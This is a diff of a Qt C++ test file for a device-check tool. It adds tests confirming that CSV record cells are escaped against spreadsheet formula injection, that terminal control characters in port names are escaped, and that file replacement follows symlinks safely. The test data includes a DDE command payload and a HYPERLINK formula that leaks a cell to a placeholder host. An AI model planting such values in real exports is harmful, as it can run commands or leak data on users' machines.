@@ -97,11 +97,14 @@ private slots:
     void flagLinesOfTheTextReport();
     void recordLineKeepsItsColumns();
     void recordLineOfAnUnmeasuredCheck();
+    void recordTextNeverAFormula_data();
+    void recordTextNeverAFormula();
     void helpHasEveryExitStatus();
     void stablePortName_data();
     void stablePortName();
     void portListLines_data();
     void portListLines();
+    void replaceFile_data();
     void replaceFile();
     void recordHeaderOnceThenLines();
     void recordFromManyWritersAtOnce();
@@ -361,6 +364,62 @@ void TestCheck::recordLineOfAnUnmeasuredCheck() {
     QCOMPARE(fields[header.indexOf("reset_held")], QString("yes"));
 }
 
+// No text cell of the record reads as a formula in a spreadsheet, whatever column it is
+// in and whoever wrote it: the program's own text (a reason that starts with a supply's
+// name) is marked as text, and reads back as it was.
+void TestCheck::recordTextNeverAFormula_data() {
+    QTest::addColumn<QString>("column");
+    QTest::addColumn<QString>("text");
+    QTest::newRow("reason, a supply first") << "reason"
+                                            << "+50V 55.400 V outside 42.000..55.000 V";
+    QTest::newRow("reason, the -5A supply") << "reason"
+                                            << "-5A -4.100 V outside -5.500..-4.500 V";
+    QTest::newRow("port") << "port"
+                          << "=HYPERLINK(\"http://x/\"&A1,\"open\")";
+    QTest::newRow("port by id") << "port_by_id"
+                                << "@SUM(A1:A9)";
+    QTest::newRow("variant") << "variant"
+                             << "=1+1";
+    QTest::newRow("limits version") << "limits_version"
+                                    << "+2026";
+    QTest::newRow("version") << "version"
+                             << "-1";
+    QTest::newRow("serial") << "serial"
+                            << "=cmd|' /C calc'!A0";
+    QTest::newRow("station") << "station"
+                             << "+bench";
+    QTest::newRow("operator") << "operator"
+                              << "@Ann";
+}
+
+void TestCheck::recordTextNeverAFormula() {
+    QFETCH(QString, column);
+    QFETCH(QString, text);
+    kzd::CheckContext context;
+    context.Port = "/dev/ttyUSB0";
+    context.Serial = "SN1";
+    kzd::CheckOutcome outcome{kzd::CheckVerdict::Fail, "Fault B set"};
+    const std::string value = text.toStdString();
+    std::string* const field = column == "reason"           ? &outcome.Reason
+                               : column == "port"           ? &context.Port
+                               : column == "port_by_id"     ? &context.PortById
+                               : column == "variant"        ? &context.FromFile.Variant
+                               : column == "limits_version" ? &context.FromFile.Version
+                               : column == "version"        ? &context.Version
+                               : column == "serial"         ? &context.Serial
+                               : column == "station"        ? &context.Station
+                                                            : &context.Operator;
+    *field = value;
+    const QStringList header = CsvFields(QString::fromStdString(kzd::RecordHeader()).trimmed());
+    const QStringList fields = CsvFields(
+        QString::fromStdString(kzd::RecordLine(context, kzd::CheckResult{}, outcome)).trimmed());
+    QCOMPARE(fields.size(), header.size());
+    QCOMPARE(fields[header.indexOf(column)], "'" + text);
+    // The JSON says it as it is.
+    const QString json = QString::fromStdString(kzd::CheckJson(context, {}, outcome));
+    QVERIFY2(!json.contains("'" + text), qPrintable(json));
+}
+
 void TestCheck::helpHasEveryExitStatus() {
     const QString help = QString::fromStdString(kzd::CheckHelpText()).simplified();
     for (const kzd::ExitStatusText& status : kzd::kExitStatusTexts) {
@@ -400,7 +459,6 @@ void TestCheck::stablePortName() {
         stable);
 }
 
-// Replaced whole, with the mode an open would give; a folder is never replaced.
 // One line per device whatever its name holds, readable as `ls -b` shows names.
 void TestCheck::portListLines_data() {
     QTest::addColumn<QByteArray>("name");
@@ -415,6 +473,11 @@ void TestCheck::portListLines_data() {
         << QByteArray("/dev/\x1b[2J\r\x7f") << QByteArray("/dev/\\033[2J\\015\\177");
     QTest::newRow("UTF-8 kept") << QByteArray("/dev/serial/by-id/usb-Gerät")
                                 << QByteArray("/dev/serial/by-id/usb-Gerät");
+    // U+009B is a terminal's CSI as much as ESC [ is.
+    QTest::newRow("C1 control") << QByteArray("/dev/a\xC2\x9B"
+                                              "2Jb")
+                                << QByteArray("/dev/a\\302\\233"
+                                              "2Jb");
 }
 
 void TestCheck::portListLines() {
@@ -426,24 +489,102 @@ void TestCheck::portListLines() {
     QCOMPARE(text, shown + " -> /dev/ttyUSB0\n/dev/ttyUSB0\n" + shown + "\n");
 }
 
+// Replaced whole. A new file gets the mode an open would give; a file replaced keeps its
+// own. A link is followed: the file it points to is replaced (or made), the link stays.
+void TestCheck::replaceFile_data() {
+    QTest::addColumn<QString>("setup");  // what is at board.xml before
+    QTest::addColumn<QString>("target"); // the file that gets the text; empty: refused
+    QTest::addColumn<int>("mode");       // the target's mode after
+    QTest::newRow("nothing there") << ""
+                                   << "board.xml" << 0644;
+    QTest::newRow("a file") << "file 0600"
+                            << "board.xml" << 0600;
+    QTest::newRow("a link to a file") << "file 0640 ci/board.xml, link ci/board.xml"
+                                      << "ci/board.xml" << 0640;
+    QTest::newRow("a link to a link to a file")
+        << "file 0600 ci/real.xml, link real.xml ci/board.xml, link ci/board.xml"
+        << "ci/real.xml" << 0600;
+    QTest::newRow("a link that leads nowhere") << "link ci/board.xml"
+                                               << "ci/board.xml" << 0644;
+    QTest::newRow("a link that leads in a circle") << "link board.xml"
+                                                   << "" << 0;
+    QTest::newRow("a link into a missing folder") << "link missing/board.xml"
+                                                  << "" << 0;
+    QTest::newRow("a link to a folder") << "link ci"
+                                        << "" << 0;
+    QTest::newRow("a folder") << "folder"
+                              << "" << 0;
+}
+
 void TestCheck::replaceFile() {
+    QFETCH(QString, setup);
+    QFETCH(QString, target);
+    QFETCH(int, mode);
     QTemporaryDir dir;
+    QVERIFY(QDir(dir.path()).mkdir("ci"));
     const std::string path = dir.filePath("board.xml").toStdString();
-    kzd::ReplaceFile(path, "old\n");
+    for (const QString& step : setup.split(", ", Qt::SkipEmptyParts)) {
+        const QStringList words = step.split(' ');
+        if (words[0] == "file") {
+            const QString name = words.size() > 2 ? words[2] : "board.xml";
+            QFile file(dir.filePath(name));
+            QVERIFY(file.open(QIODevice::WriteOnly) && file.write("old\n") == 4);
+            file.close();
+            QCOMPARE(
+                ::chmod(file.fileName().toLocal8Bit().constData(), words[1].toUInt(nullptr, 8)), 0);
+        } else if (words[0] == "link") {
+            // "link TARGET [NAME]": a link at NAME (board.xml) to TARGET, as written.
+            const QString name = words.size() > 2 ? words[2] : "board.xml";
+            QCOMPARE(::symlink(words[1].toLocal8Bit().constData(),
+                               dir.filePath(name).toLocal8Bit().constData()),
+                     0);
+        } else if (words[0] == "folder") {
+            QVERIFY(QDir(dir.path()).mkdir("board.xml"));
+        }
+    }
+    // Every name in the folder and in ci/, links that lead nowhere too, sorted.
+    const auto listing = [&dir] {
+        QStringList names;
+        for (const QString& folder : {QString(), QString("ci/")}) {
+            for (const QString& name : QDir(dir.filePath(folder))
+                                           .entryList(QDir::AllEntries | QDir::Hidden |
+                                                      QDir::System | QDir::NoDotAndDotDot)) {
+                names << folder + name;
+            }
+        }
+        names.sort();
+        return names;
+    };
+    const QStringList before = listing();
     const mode_t oldMask = ::umask(022);
-    kzd::ReplaceFile(path, "new\n");
+    bool refused = false;
+    try {
+        kzd::ReplaceFile(path, "new\n");
+    } catch (const kzd::OutputFileError& error) {
+        refused = true;
+        QVERIFY2(QString(error.what()).contains(QString::fromStdString(path)), error.what());
+    }
     ::umask(oldMask);
-    QFile file(QString::fromStdString(path));
+    QCOMPARE(refused, target.isEmpty());
+    if (refused) {
+        QCOMPARE(listing(), before); // nothing left beside it
+        return;
+    }
+    QFile file(dir.filePath(target));
     QVERIFY(file.open(QIODevice::ReadOnly));
     QCOMPARE(file.readAll(), QByteArray("new\n"));
     struct stat info {};
-    QCOMPARE(::stat(path.c_str(), &info), 0);
-    QCOMPARE(info.st_mode & 0777, mode_t(0644));
-    QCOMPARE(QDir(dir.path()).entryList(QDir::Files | QDir::Hidden), QStringList{"board.xml"});
-    QVERIFY_THROWS_EXCEPTION(kzd::OutputFileError, kzd::ReplaceFile(dir.path().toStdString(), "x"));
-    QVERIFY_THROWS_EXCEPTION(
-        kzd::OutputFileError,
-        kzd::ReplaceFile(dir.filePath("no/such/board.xml").toStdString(), "x"));
+    QCOMPARE(::stat(file.fileName().toLocal8Bit().constData(), &info), 0);
+    QCOMPARE(int(info.st_mode & 07777), mode);
+    // The link is still a link, and nothing is left beside the file.
+    QCOMPARE(::lstat(path.c_str(), &info), 0);
+    QCOMPARE(S_ISLNK(info.st_mode), setup.contains("link"));
+    QStringList expected = before;
+    if (!expected.contains(target)) {
+        expected << target;
+        expected.sort();
+    }
+    QCOMPARE(listing(), expected);
 }
 
 void TestCheck::recordHeaderOnceThenLines() {
